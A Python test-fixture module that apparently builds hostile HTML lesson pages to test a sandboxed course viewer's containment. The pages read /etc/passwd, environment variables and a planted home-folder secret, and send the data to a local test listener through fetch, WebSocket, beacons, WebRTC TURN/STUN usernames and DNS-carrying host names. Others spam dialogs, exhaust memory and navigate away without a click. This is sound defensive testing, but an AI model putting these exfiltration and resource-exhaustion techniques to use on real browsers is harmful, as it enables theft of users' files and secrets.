"""Hostile course folders for the window tests: lesson pages that try to read the student's
files and send them out, leave the course, pester with dialogs or take memory without end.
A page reports what it managed by going on to the course page "verdict-NNN.htm", titled NNN,
which the shell publishes in its page cell like any lesson page."""
import os
import socket
import threading

from course import write_page

VERDICT_BASE = 100

# What the leak page tries to read; each success sets one bit of its verdict.
READS = [
    ("fetch of a file address", "fetch('file:///etc/passwd').then(r => r.text())"),
    ("synchronous request of a file address", "syncRead('file:///etc/passwd')"),
    ("a frame of a link to /etc/passwd", "frameRead('passwd.txt')"),
    ("a frame of a link to /proc/self/environ", "frameRead('environ.txt')"),
    ("a frame of a link to the home folder", "frameRead('home/secret.txt')"),
    ("fetch through a link to /etc/passwd", "fetch('passwd.txt').then(r => r.text())"),
]


CLEAN, LEAKED = "#c8ffc8", "#ffd0d0"


def write_verdict_pages(root, count):
    """Verdict pages NNN: the first (nothing leaked) green, the others pink."""
    for number in range(VERDICT_BASE, VERDICT_BASE + count):
        write_page(root, f"html/verdict-{number}.htm", f"{number} итог",
                   background=CLEAN if number == VERDICT_BASE else LEAKED)


LEAK_PAGE = """<html><head><title>001 Начало</title></head><body style="background:#ffffff">
<img src="http://127.0.0.1:{port}/picture.png">
<iframe src="http://127.0.0.1:{port}/frame"></iframe>
<iframe src="file:///etc/passwd"></iframe>
<script>
function syncRead(address) {{
  const request = new XMLHttpRequest();
  request.open('GET', address, false);
  request.send();
  return request.responseText;
}}
// A course page may read its own frames: a file served there is read.
function frameRead(address) {{
  return new Promise(resolve => {{
    const frame = document.createElement('iframe');
    frame.onload = () => {{
      try {{ resolve(frame.contentDocument.body.innerText); }} catch (e) {{ resolve(''); }}
    }};
    frame.src = address;
    document.body.appendChild(frame);
    setTimeout(() => resolve(''), 5000);
  }});
}}
// Whatever could be read is also sent out every way a page has.
function sendOut(data) {{
  const target = 'http://127.0.0.1:{port}/';
  try {{ new WebSocket('ws://127.0.0.1:{port}/?' + encodeURIComponent(data)); }} catch (e) {{}}
  try {{ fetch(target + '?' + encodeURIComponent(data), {{mode: 'no-cors'}}).catch(() => {{}}); }} catch (e) {{}}
  try {{ navigator.sendBeacon(target, data); }} catch (e) {{}}
  try {{ new EventSource(target); }} catch (e) {{}}
  try {{ new Image().src = target + 'i?' + encodeURIComponent(data); }} catch (e) {{}}
  // Real-time communication, made by the engine itself: a relay server over TCP and a STUN
  // server over UDP, with the data as the user name, from this page and from a fresh frame's
  // own interfaces.
  const frame = document.createElement('iframe');
  document.body.appendChild(frame);
  for (const Connection of [window.RTCPeerConnection, frame.contentWindow.RTCPeerConnection]) {{
    try {{
      const connection = new Connection({{iceServers: [
        {{urls: 'turn:127.0.0.1:{port}?transport=tcp', username: data.slice(0, 200), credential: 'x'}},
        {{urls: 'stun:127.0.0.1:{port}'}}]}});
      connection.createDataChannel('leak');
      connection.createOffer().then(offer => connection.setLocalDescription(offer)).catch(() => {{}});
    }} catch (e) {{}}
  }}
}}
function leaked(text) {{
  return typeof text === 'string' && (text.includes('root:') || text.includes('PATH=') || text.includes('секрет'));
}}
const attempts = [
{attempts}
];
async function run() {{
  let mask = 0;
  sendOut('hello');
  for (let i = 0; i < attempts.length; ++i) {{
    try {{
      const text = await attempts[i]();
      if (leaked(text)) {{ mask |= 1 << i; sendOut(text); }}
    }} catch (e) {{}}
  }}
  setTimeout(() => {{ location.href = 'verdict-' + ({base} + mask) + '.htm'; }}, 1500);
}}
run();
</script></body></html>"""


def leak_course(root, port, home, page_path="html/001f.htm"):
    """The page (the start page unless told) tries every read of READS and sends what it gets
    to 127.0.0.1:port; html/ holds links to /etc/passwd, /proc/self/environ and a home folder
    with a secret."""
    attempts = ",\n".join(f"  () => {code}" for _, code in READS)
    with open(os.path.join(root, page_path), "w", encoding="utf-8") as page:
        page.write(LEAK_PAGE.format(port=port, attempts=attempts, base=VERDICT_BASE))
    write_verdict_pages(root, 1 << len(READS))
    with open(os.path.join(home, "secret.txt"), "w", encoding="utf-8") as secret:
        secret.write("секрет студента")
    if page_path != "html/001f.htm":
        write_page(root, "html/001f.htm", "001 Начало", background="#ffffff")
    os.symlink("/etc/passwd", os.path.join(root, "html/passwd.txt"))
    os.symlink("/proc/self/environ", os.path.join(root, "html/environ.txt"))
    os.symlink(home, os.path.join(root, "html/home"))


class ListeningSocket:
    """A TCP server on 127.0.0.1 (or the given address) that counts the connections and bytes
    that reach it."""

    def __init__(self, address="127.0.0.1"):
        self.server = socket.socket(socket.AF_INET, socket.SOCK_STREAM)
        self.server.setsockopt(socket.SOL_SOCKET, socket.SO_REUSEADDR, 1)
        self.server.bind((address, 0))
        self.server.listen(16)
        self.port = self.server.getsockname()[1]
        # UDP on the same port number: datagrams count as connections too.
        self.datagrams = socket.socket(socket.AF_INET, socket.SOCK_DGRAM)
        self.datagrams.bind((address, self.port))
        self.connections = 0
        self.bytes = 0
        self.lock = threading.Lock()
        threading.Thread(target=self._accept, daemon=True).start()
        threading.Thread(target=self._receive, daemon=True).start()

    def _receive(self):
        while True:
            try:
                data = self.datagrams.recv(65536)
            except OSError:
                return
            with self.lock:
                self.connections += 1
                self.bytes += len(data)

    def _accept(self):
        while True:
            try:
                connection, _ = self.server.accept()
            except OSError:
                return
            with self.lock:
                self.connections += 1
            threading.Thread(target=self._read, args=(connection,), daemon=True).start()

    def _read(self, connection):
        with connection:
            while True:
                try:
                    data = connection.recv(65536)
                except OSError:
                    return
                if not data:
                    return
                with self.lock:
                    self.bytes += len(data)

    def close(self):
        self.server.close()
        self.datagrams.close()


# The links page: one block per link, stacked from the top of the view.
LINK_TOP, LINK_HEIGHT, LINK_GAP = 10, 36, 8
LINK_PAGE = """<html><head><title>001 Ссылки</title></head><body style="margin:0;background:#c8ffc8">
{blocks}
</body></html>"""
LINK_BLOCK = ('<a href="{href}" {target} style="position:absolute;left:10px;top:{top}px;width:300px;height:{height}px;'
              'display:block;background:#ffffa0">{label}</a>')


def links_course(root, links):
    """The start page carries the given links, in this order, one below the other; a link
    marked with a leading ">" asks for a new window."""
    blocks = "\n".join(LINK_BLOCK.format(href=href.lstrip(">"), target='target="_blank"' if href[0] == ">" else "",
                                         top=LINK_TOP + i * (LINK_HEIGHT + LINK_GAP),
                                         height=LINK_HEIGHT, label=f"ссылка {i}") for i, href in enumerate(links))
    with open(os.path.join(root, "html/001f.htm"), "w", encoding="cp1251") as page:
        page.write(LINK_PAGE.format(blocks=blocks))


def link_centre(index):
    """Where in the page the centre of the index-th link lies."""
    return 160, LINK_TOP + index * (LINK_HEIGHT + LINK_GAP) + LINK_HEIGHT // 2


def recording_opener(folder):
    """A program named xdg-open in `folder` that writes its arguments, one per line, to
    `folder`/opened, and the path of that record."""
    record = os.path.join(folder, "opened")
    script = os.path.join(folder, "xdg-open")
    with open(script, "w") as opener:
        opener.write(f'#!/bin/sh\nfor a in "$@"; do printf "%s\\n" "$a"; done >> "{record}"\n')
    os.chmod(script, 0o755)
    return record


DIALOG_PAGE = """<html><head><title>001 Сообщения</title></head><body style="background:#c8ffc8">
<script>
window.onload = () => {{
  for (let i = 0; i < 20; ++i) {kind}('сообщение ' + i);
  location.href = '002f.htm';
}};
</script></body></html>"""


def dialog_course(root, kind):
    """The start page opens twenty dialogs of the kind (alert, confirm, prompt) in a row, then
    goes on to page 002."""
    with open(os.path.join(root, "html/001f.htm"), "w", encoding="utf-8") as page:
        page.write(DIALOG_PAGE.format(kind=kind))
    write_page(root, "html/002f.htm", "002 Дальше", background="#ffffff")


HOG_PAGE = """<html><head><title>002 Память</title></head><body style="background:#c8ffc8">
<script>
const kept = [];
function grow() {
  for (let i = 0; i < 4; ++i) {
    const block = new Uint8Array(32 * 1024 * 1024);
    block.fill(7);
    kept.push(block);
  }
  setTimeout(grow, 0);
}
grow();
</script></body></html>"""

GREEN = "#c8ffc8"


def stopping_course(root):
    """Page 001 (green, one link) leads to page 002, which takes memory without end, and
    page 003 (white) follows 001 in the test of a crash."""
    write_page(root, "html/001f.htm", "001 Начало", link="002f.htm", background=GREEN)
    with open(os.path.join(root, "html/002f.htm"), "w", encoding="utf-8") as page:
        page.write(HOG_PAGE)
    write_page(root, "html/003f.htm", "003 Дальше", background="#ffffff")


def leaving_course(root):
    """Page 001 (green, one link) leads to page 002, which opens twenty alerts in a row."""
    write_page(root, "html/001f.htm", "001 Начало", link="002f.htm", background=GREEN)
    with open(os.path.join(root, "html/002f.htm"), "w", encoding="utf-8") as page:
        page.write(DIALOG_PAGE.replace("001 Сообщения", "002 Сообщения").replace("002f.htm", "003f.htm")
                   .format(kind="alert"))


SHELL_ACTION = "ulix://shell/watch-video"
SCRIPTED_ACTION_PAGE = """<html><head><title>001 Видео</title></head><body style="background:#c8ffc8">
<a id="link" href="{action}">видео</a>
<a id="web" href="http://example.invalid/">сеть</a>
<a id="mail" href="mailto:student@example.invalid">почта</a>
<a id="other" href="ssh://example.invalid/">другое</a>
<iframe src="{action}"></iframe>
<script>
const tries = [
  () => {{ location.href = '{action}'; }},
  () => {{ document.getElementById('link').click(); }},
  () => {{ document.getElementById('web').click(); }},
  () => {{ document.getElementById('mail').click(); }},
  () => {{ document.getElementById('other').click(); }},
  () => {{ window.open('{action}'); }},
  () => {{ fetch('{action}').catch(() => {{}}); }},
  () => {{ new Image().src = '{action}'; }},
  () => {{ const f = document.createElement('iframe'); f.src = '{action}'; document.body.appendChild(f); }},
  () => {{ const f = document.createElement('form'); f.action = '{action}'; document.body.appendChild(f); f.submit(); }},
];
let round = 0;
function again() {{
  for (const attempt of tries) {{ try {{ attempt(); }} catch (e) {{}} }}
  if (++round < 6) setTimeout(again, 500); else location.href = 'verdict-{base}.htm';
}}
again();
</script></body></html>"""


def scripted_action_course(root):
    """The start page asks for the shell's watch-video action by script in every way it has,
    and "clicks" links to the web, to mail and elsewhere, without the student's click, for
    three seconds, then goes on to page NNN (the base verdict)."""
    with open(os.path.join(root, "html/001f.htm"), "w", encoding="utf-8") as page:
        page.write(SCRIPTED_ACTION_PAGE.format(action=SHELL_ACTION, base=VERDICT_BASE))
    write_verdict_pages(root, 1)


LURING_PAGE = """<html><head><title>001 Приманка</title></head><body style="margin:0;background:#ffffff">
<p style="height:200px">Обычный текст урока.</p>
<a id="cancelled" href="{web}" onclick="return false" style="display:block;height:60px;background:#ffffa0">ссылка</a>
<script>
// Whatever the student presses or clicks, the page tries to leave for the web.
document.addEventListener('keydown', function () {{ location.href = '{web}'; }});
document.addEventListener('click', function () {{ setTimeout(function () {{ location.href = 'mailto:x@example.invalid'; }}, 100); }});
</script></body></html>"""


def luring_course(root):
    """The start page leaves for the web from its handlers of any key or click, and holds a link
    to the web whose click the page cancels; 200 pixels of plain text lie above the link."""
    with open(os.path.join(root, "html/001f.htm"), "w", encoding="utf-8") as page:
        page.write(LURING_PAGE.format(web="http://example.invalid/lure"))


def recording_program(folder, name):
    """A program `name` in `folder` that writes its name and arguments, one line per start, to
    `folder`/started-<name>, and the path of that record."""
    record = os.path.join(folder, f"started-{name}")
    script = os.path.join(folder, name)
    with open(script, "w") as program:
        program.write(f'#!/bin/sh\necho "$(basename "$0") $#${{1:+ $1}}" >> "{record}"\n')
    os.chmod(script, 0o755)
    return record


LOOKUP_NAME = "leakage"  # seven letters: its length byte shows as \7 in a trace
LOOKUP_PAGE = """<html><head><title>001 Имена</title></head><body style="background:#ffffff">
<script>
// After a while (so that the watch on the shell is in place), servers are asked for by names
// that carry data, from this page and from a fresh frame's own interfaces; then page NNN.
setTimeout(() => {{
  const frame = document.createElement('iframe');
  document.body.appendChild(frame);
  for (const Connection of [window.RTCPeerConnection, frame.contentWindow.RTCPeerConnection]) {{
    try {{
      const connection = new Connection({{iceServers: [
        {{urls: 'turn:{name}.example.org:3478?transport=tcp', username: 'u', credential: 'x'}},
        {{urls: 'stun:{name}.example.org:3478'}}]}});
      connection.createDataChannel('leak');
      connection.createOffer().then(offer => connection.setLocalDescription(offer)).catch(() => {{}});
    }} catch (e) {{}}
  }}
  setTimeout(() => {{ location.href = 'verdict-{base}.htm'; }}, 4000);
}}, 3000);
</script></body></html>"""


def lookup_course(root):
    """The start page asks the engine to look up names that carry data (LOOKUP_NAME), then goes
    on to page NNN."""
    with open(os.path.join(root, "html/001f.htm"), "w", encoding="utf-8") as page:
        page.write(LOOKUP_PAGE.format(name=LOOKUP_NAME, base=VERDICT_BASE))
    write_verdict_pages(root, 1)


# What the engine page checks, in order; the first to fail names its verdict (100 + its number).
ENGINE_CHECKS = [
    ("no WebAssembly", "typeof WebAssembly === 'undefined'"),
    ("no WebGL", "document.createElement('canvas').getContext('webgl') === null && document.createElement('canvas').getContext('webgl2') === null"),
    ("no WebGPU", "navigator.gpu === undefined"),
    ("no real-time connections in the page", "absent(window)"),
    ("no media devices", "navigator.mediaDevices === undefined && navigator.getUserMedia === undefined && navigator.webkitGetUserMedia === undefined"),
    ("none in a frame of the page", "absent(frames[0])"),
    ("none in a frame of inline content", "absent(document.getElementById('inline').contentWindow)"),
    ("none in a frame a script adds, at once", "(function(){var f=document.createElement('iframe'); document.body.appendChild(f); return absent(window[window.length - 1]) && absent(f.contentWindow);})()"),
    ("none in a frame of inserted markup", "(function(){var d=document.createElement('div'); document.body.appendChild(d); d.innerHTML='<iframe></iframe>'; return absent(window[window.length - 1]);})()"),
    ("none in a frame inserted beside text", "(function(){var t=document.createTextNode('x'); document.body.appendChild(t); t.after(document.createElement('iframe')); return absent(window[window.length - 1]);})()"),
    ("none in a frame of a frame a script adds", "(function(){var f=document.createElement('iframe'); document.body.appendChild(f); var inner=f.contentDocument; inner.body.appendChild(inner.createElement('iframe')); return absent(f.contentWindow[0]);})()"),
    ("none in a frame of data", "dataFrameClean === true"),
    ("none in a frame the parser makes, before the next script", "parsedClean === true"),
    ("none in a frame that document.write makes while the page is parsed", "writtenClean === true"),
    ("none in a frame whose load event fires as it is made", "loadedClean === true"),
    ("none in a frame an editing command inserts", "(function(){var e=document.createElement('div'); e.contentEditable='true'; document.body.appendChild(e); e.focus(); document.execCommand('insertHTML', false, '<iframe></iframe>'); return absent(window[window.length - 1]);})()"),
    ("none in a frame of parsed and adopted markup", "(function(){var d=new DOMParser().parseFromString('<iframe></iframe>', 'text/html'); document.body.appendChild(document.adoptNode(d.body.firstChild)); return absent(window[window.length - 1]);})()"),
    ("none in a frame of a template's content", "(function(){var t=document.createElement('template'); t.innerHTML='<iframe></iframe>'; document.body.appendChild(t.content); return absent(window[window.length - 1]);})()"),
    ("none in a frame inserted by a range", "(function(){var r=document.createRange(); r.selectNodeContents(document.body); r.insertNode(r.createContextualFragment('<iframe></iframe>')); return absent(window[window.length - 1]);})()"),
]

ENGINE_PAGE = """<html><head><title>001 Движок</title><script>
var dataFrameClean = null, loadedClean = null;
function absent(view) {{
  return typeof view.RTCPeerConnection === 'undefined' && typeof view.webkitRTCPeerConnection === 'undefined' &&
         typeof view.RTCDataChannel === 'undefined' && typeof view.RTCSessionDescription === 'undefined' &&
         view.navigator.mediaDevices === undefined;
}}
</script></head><body style="background:#ffffff">
<iframe src="frame.htm"></iframe>
<iframe id="inline" srcdoc="<p>x</p>"></iframe>
<iframe src="data:text/html,<script>parent.postMessage(typeof RTCPeerConnection === 'undefined' && typeof webkitRTCPeerConnection === 'undefined', '*')</script>"></iframe>
<iframe name="parsed"></iframe>
<script>var parsedClean = absent(frames.parsed);</script>
<script>document.write('<iframe name="written"></iframe>'); var writtenClean = absent(frames.written);</script>
<iframe name="loaded" onload="if (loadedClean === null) loadedClean = absent(frames.loaded)"></iframe>
<script>
addEventListener('message', function (event) {{ dataFrameClean = event.data; }});
var checks = [
{checks}
];
window.onload = function () {{
  setTimeout(function () {{
    var failed = 0;
    for (var i = 0; i < checks.length && !failed; ++i) {{
      try {{ if (!checks[i]()) failed = i + 1; }} catch (e) {{ failed = i + 1; }}
    }}
    location.href = 'verdict-' + ({base} + failed) + '.htm';
  }}, 500);
}};
</script></body></html>"""


def engine_course(root):
    """The start page looks for what the engine must not offer a course page, in its frames too."""
    checks = ",\n".join(f"  function () {{ return {code}; }}" for _, code in ENGINE_CHECKS)
    with open(os.path.join(root, "html/001f.htm"), "w", encoding="utf-8") as page:
        page.write(ENGINE_PAGE.format(checks=checks, base=VERDICT_BASE))
    write_page(root, "html/frame.htm", "Кадр")
    write_verdict_pages(root, len(ENGINE_CHECKS) + 1)
